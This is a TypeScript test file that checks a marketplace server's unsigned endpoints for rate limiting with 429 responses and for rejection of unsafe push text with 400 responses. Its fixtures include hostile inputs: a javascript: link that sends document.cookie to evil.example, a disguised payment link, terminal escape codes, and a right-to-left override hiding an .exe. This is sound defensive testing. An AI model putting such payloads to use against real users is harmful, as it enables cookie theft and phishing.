/*
 * Drives a whole running server over raw HTTP with unsigned pushes, call requests and channel
 * notices, and asserts that floods end in 429 and that pushes with unsuitable text get 400. The
 * exported group bundles a start, a stop and a list of attacks; an attempt receives the started
 * server and fails by a thrown expectation. The attacks share that server, so each takes fresh
 * loopback addresses to keep its counts apart. Flood sizes and expected statuses both come from
 * UNSIGNED_LIMITS, so they follow a changed limit.
 */
import { expect } from 'vitest';
import { attackGroup } from '../attack';
import { startWholeServer, type RunningServer } from '../../marketplace/testing/test-servers';
import { UNSIGNED_LIMITS } from '../../marketplace/records/record-routes';
import { rawRequest } from './raw-http';

/**
 * Becomes the last octet of an address, so it must not pass 255. One pass over this group uses 11:
 * three for the device flood, one for each of the other three floods and one for each of the five
 * bad pushes.
 */
let serial = 0;
/** A loopback address of its own for each attack, so that the limits of one caller never spill into the next attack. */
const nextAddress = () => `127.0.1.${++serial}`;
/**
 * The random tail keeps ids distinct, so a device's limit and push log start empty.
 */
const device = (label: string) => `player-${label}-${Math.random().toString(36).slice(2, 8)}`;

const push = (id: string, message = 'Is it still available?', title = 'Amina El Fassi') => ({ id, message, title, conversation_id: 'uidBuyerA-1001' });
const call = () => ({ phone: '+212 600 000 000', source: 'app', page: 'call-me', product_id: 1001, user_id: 'uidBuyerA', user_email: 'amina@demo.merkano.local' });
const notice = () => ({ channel: 'buyers-activity', text: '@agent1 you have a message from amina@demo.merkano.local' });

const send = (server: RunningServer, path: string, body: unknown, from: string) => rawRequest(server.url, { method: 'POST', path, body, from });

/** Statuses of `count` requests sent one after another. */
async function statuses(count: number, one: (i: number) => Promise<{ status: number }>): Promise<number[]> {
  const all: number[] = [];
  // Awaiting each request before the next fixes the order; sent in parallel, refusals could land
  // anywhere in the list and the comparison with `limited` would fail.
  for (let i = 0; i < count; i++) all.push((await one(i)).status);
  return all;
}

/** `allowed` successes, then refusals with 429. */
const limited = (allowed: number, refused: number) => [...Array(allowed).fill(200), ...Array(refused).fill(429)];

/** Pushes the device received, from the cloud's push log. */
async function received(server: RunningServer, id: string): Promise<unknown[]> {
  const log = await rawRequest(server.url, { path: `/cloud/push/log?${new URLSearchParams({ userId: id })}` });
  return log.body as unknown[];
}

/**
 * `body` is a function because the device id is only made when the attempt runs.
 */
const badPushes: ReadonlyArray<{ what: string; body: (id: string) => unknown }> = [
  { what: 'a javascript: link', body: (id) => push(id, 'Your order: javascript:fetch("//evil.example/"+document.cookie)') },
  { what: 'a link of another scheme', body: (id) => push(id, 'Pay here: market-pay://transfer?to=attacker') },
  { what: 'control characters (an escape sequence, a NUL)', body: (id) => push(id, 'Paid\u001b[2J\u0000') },
  { what: 'a direction override disguising a link', body: (id) => push(id, 'Open https://merkano.example/\u202Egpj.exe') },
  { what: 'a title over two lines', body: (id) => push(id, 'hello', 'Merkano\nYour account is closed') },
];

export const unsignedRequests = attackGroup<RunningServer>({
  hole: 'unsigned marketplace requests',
  start: () => startWholeServer(),
  stop: (server) => server.close(),
  attacks: [
    {
      actor: 'any caller',
      request: 'a flood of pushes to one device, from several addresses',
      refusal: `429 past ${UNSIGNED_LIMITS.pushesPerDevice.requests} a minute for the device; only those delivered`,
      attempt: async (server) => {
        const id = device('flooded');
        const addresses = [nextAddress(), nextAddress(), nextAddress()];
        const total = UNSIGNED_LIMITS.pushesPerDevice.requests + 3;
        // With a limit of 20, 23 requests go out and 20 times 200, then 3 times 429, are expected.
        // Rotating three addresses leaves each about a third of the flood, which must stay within
        // the per-address limit for the device limit to be what refuses.
        expect(await statuses(total, (i) => send(server, '/api/sendpushtospecificdevice', push(id), addresses[i % 3]))).toEqual(limited(UNSIGNED_LIMITS.pushesPerDevice.requests, 3));
        // Shows that the refused pushes were not delivered either.
        expect(await received(server, id)).toHaveLength(UNSIGNED_LIMITS.pushesPerDevice.requests);
      },
    },
    {
      actor: 'any caller',
      request: 'a flood of pushes from one address, each to another device',
      refusal: `429 past ${UNSIGNED_LIMITS.pushesPerAddress.requests} a minute for the address`,
      attempt: async (server) => {
        const from = nextAddress();
        const total = UNSIGNED_LIMITS.pushesPerAddress.requests + 2;
        // A new device for each request keeps every device limit out of play, leaving the shared
        // address as the cause of refusal.
        expect(await statuses(total, (i) => send(server, '/api/sendpushtospecificdevice', push(device(`spray-${i}`)), from))).toEqual(limited(UNSIGNED_LIMITS.pushesPerAddress.requests, 2));
      },
    },
    {
      actor: 'any caller',
      request: 'a flood of call requests from one address',
      refusal: `429 past ${UNSIGNED_LIMITS.callsPerAddress.requests} in ten minutes`,
      attempt: async (server) => {
        const from = nextAddress();
        const total = UNSIGNED_LIMITS.callsPerAddress.requests + 2;
        expect(await statuses(total, () => send(server, '/api/phone', call(), from))).toEqual(limited(UNSIGNED_LIMITS.callsPerAddress.requests, 2));
      },
    },
    {
      actor: 'any caller',
      request: "a flood of notices to the sales team's channel from one address",
      refusal: `429 past ${UNSIGNED_LIMITS.noticesPerAddress.requests} a minute`,
      attempt: async (server) => {
        const from = nextAddress();
        const total = UNSIGNED_LIMITS.noticesPerAddress.requests + 2;
        expect(await statuses(total, () => send(server, '/api/v2/slack', notice(), from))).toEqual(limited(UNSIGNED_LIMITS.noticesPerAddress.requests, 2));
      },
    },
    ...badPushes.map(({ what, body }) => ({
      actor: 'any caller',
      request: `a push whose text holds ${what}`,
      refusal: '400, never delivered to the device',
      attempt: async (server: RunningServer) => {
        const id = device('target');
        expect((await send(server, '/api/sendpushtospecificdevice', body(id), nextAddress())).status).toBe(400);
        // The status alone would not prove that nothing reached the device, so the log is read
        // too.
        expect(await received(server, id)).toEqual([]);
      },
    })),
  ],
});
